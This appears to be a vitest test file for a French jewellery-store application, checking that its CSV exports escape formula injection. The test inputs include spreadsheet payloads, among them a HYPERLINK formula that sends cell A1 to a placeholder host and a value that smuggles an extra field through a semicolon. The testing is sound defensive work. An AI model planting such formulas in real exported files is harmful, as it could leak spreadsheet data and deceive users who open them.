import { describe, expect, it } from 'vitest';
import { journalCsv, type JournalLine } from './accounting/journalEntries.ts';
import { ca3HelpCsv, emptyTaxSynthesis } from '../src/accounting/taxSynthesis.ts';
import { monthlyDeclarationsCsv } from '../src/accounting/declarations/monthly.ts';
import { statement2093Csv, type Vendor2093 } from '../src/accounting/declarations/statement2093.ts';
import { activityCsv, collaboratorCsv } from '../src/dashboards/report.ts';
import { reportingCsv } from '../src/dashboards/group/groupRules.ts';
import { depositStateCsv } from '../src/deposit/depositState.ts';
import { inventoryCsv } from '../src/stock/inventory/inventoryExport.ts';
import { backupCsv } from '../src/settings/backup/backupDocuments.ts';
import { hrSynthesisCsv } from '../src/staff/hrScreenRules.ts';
import { csvField, csvText } from '../src/core/csv.ts';

const EVIL = '=HYPERLINK("x")';

const anyOf = <T,>(v: unknown) => v as T;

const vendor = (x: string) =>
  ({ clientId: 'c1', nom: x, prenom: x, adresse: x, adresseRue: x, ville: x, codePostal: x, dateNaissance: null, lieuNaissance: x, deptNaissance: x, civilite: x, nomMarital: x, nomUsage: x, raisonSociale: x, siret: x, typePiece: x, numeroPiece: x, nbTransactions: 1, totalHt: 10, totalTtc: 10 }) as Vendor2093;

const BUILDERS: Array<[string, (text: string) => string]> = [
  ['the accounting journal', (x) => journalCsv([anyOf<JournalLine>({ journalCode: 'AC', journalLib: 'Achats', date: '2026-12-28', piece: x, compte: '607', compteLib: x, libelle: x, debit: 10, credit: 0, ecritureNum: 1 })]).toString('utf8')],
  ['the CA3 help', (x) => ca3HelpCsv(emptyTaxSynthesis(), { start: '2026-03-01', end: '2026-03-31' }, { name: x, siret: x })],
  [
    'the monthly declarations',
    (x) =>
      monthlyDeclarationsCsv({
        purchases: [{ id: 'a', numero_transaction: x, type_transaction: 'achat', statut: 'confirmee', date_transaction: '2026-12-02T10:00:00Z', articles: [{ categorie: 'Lingots', type_metal: 'Or', is_or_investissement: true, prix_total: 1000 }], taxe_montant: 115, client_nom: x, client_prenom: x, client_adresse: x }],
        declarations: [],
        kind: 'TFMP',
        month: '2026-12',
        store: { name: x, siret: x },
      }),
  ],
  ['the 2093 statement', (x) => statement2093Csv(2026, { name: x, siret: x, address: x, postal_code: x, city: x }, [vendor(x)])],
  ['the activity report', (x) => activityCsv([{ type_transaction: x, numero_transaction: x, vendeur_nom: x, client_nom: x, date_transaction: '2026-03-03T10:00:00Z', montant_total_ttc: 1 }])],
  ['the collaborator margins', (x) => collaboratorCsv([{ date: '2026-03-03', numero: x, flux: x, tiers: x, collaborateur: x, marge_ligne: 1, montant: 1 }])],
  ['the deposit state', (x) => depositStateCsv({ en_depot: [{ deposant_nom: x, bon_numero: x, description: x, numero_lot: x }], echus: [], a_reverser: [{ deposant_nom: x, bon_numero: x, numero: x, vente_numero: x }] })],
  [
    'the inventory',
    (x) =>
      inventoryCsv({
        inventory: { type_inventaire: 'periodique', date_inventaire: '2026-12-28', responsable_nom: x },
        items: [{ id: 'a', statut: 'en_stock', description: x, type_metal: x, purete: x, transaction_id: x }],
        marks: new Map([['a', { present: true, notes: x }]]),
        offStock: [{ type: 'surplus', code_barres: x, description: x, horodatage: '2026-12-28T10:00:00Z' }],
        storeName: x,
      }),
  ],
  ['the backup', (x) => backupCsv([{ nom: x, prenom: x }], [['nom', 'Nom'], ['prenom', 'Prénom']])],
  ['the HR synthesis', (x) => hrSynthesisCsv({ multiStore: true, employees: [{ name: x, store_name: x }] })],
  ['the group reporting', (x) => reportingCsv([{ label: x, Achats: 1, Ventes: 2, Marge: 1 }])],
];

/** The cells of a CSV text (";" between fields, double quotes around a field that needs them). */
function cells(csv: string): string[] {
  const out: string[] = [];
  let cell = '';
  let quoted = false;
  const text = csv.replace(/^\uFEFF/, '');
  for (let i = 0; i < text.length; i++) {
    const c = text[i];
    if (quoted) {
      if (c === '"' && text[i + 1] === '"') (cell += '"'), i++;
      else if (c === '"') quoted = false;
      else cell += c;
    } else if (c === '"' && cell === '') quoted = true;
    else if (c === ';' || c === '\n') (out.push(cell), (cell = ''));
    else if (c !== '\r') cell += c;
  }
  out.push(cell);
  return out;
}

const live = (cell: string) => /^[=+\-@\t\r]/.test(cell) && !/^-\d+(?:[.,]\d+)?$/.test(cell);

describe.each(BUILDERS)('%s, with a formula typed in its text fields', (_name, build) => {
  it.each(['=HYPERLINK("x")', '+1', '@SUM(A1)', 'Bijouterie;=HYPERLINK("http://x/?"&A1)'])('writes %s inert', (formula) => {
    const csv = build(formula);
    expect(cells(csv).filter(live)).toEqual([]);
    // The text is written, made inert.
    expect(cells(csv).some((cell) => cell.includes(formula.split(';').at(-1)!))).toBe(true);
  });
});

// The CA3 help writes the store's texts inside its title lines only: the others give a text field its own cell.
it.each(BUILDERS.filter(([name]) => name !== 'the CA3 help'))('%s keeps -12,50 a number', (_name, build) => {
  expect(cells(build('-12,50'))).toContain('-12,50');
});

describe('the CSV field', () => {
  it.each([
    [EVIL, `"'=HYPERLINK(""x"")"`],
    ['+1', "'+1"],
    ['+33 6 12 34 56 78', "'+33 6 12 34 56 78"],
    ['@moi', "'@moi"],
    ['\tcmd', "'\tcmd"],
    ['-12,50', '-12,50'],
    [-3.5, '-3.5'],
    ['-2+3', "'-2+3"],
    ['Bague; or', '"Bague; or"'],
    [null, ''],
  ])('%j is written %j', (value, out) => expect(csvField(value)).toBe(out));

  it('writes lines with a byte-order mark and a final line end when asked', () => {
    expect(csvText([['a', 'b'], ['c', '=d']], { bom: true, final: true })).toBe("\uFEFFa;b\r\nc;'=d\r\n");
  });
});
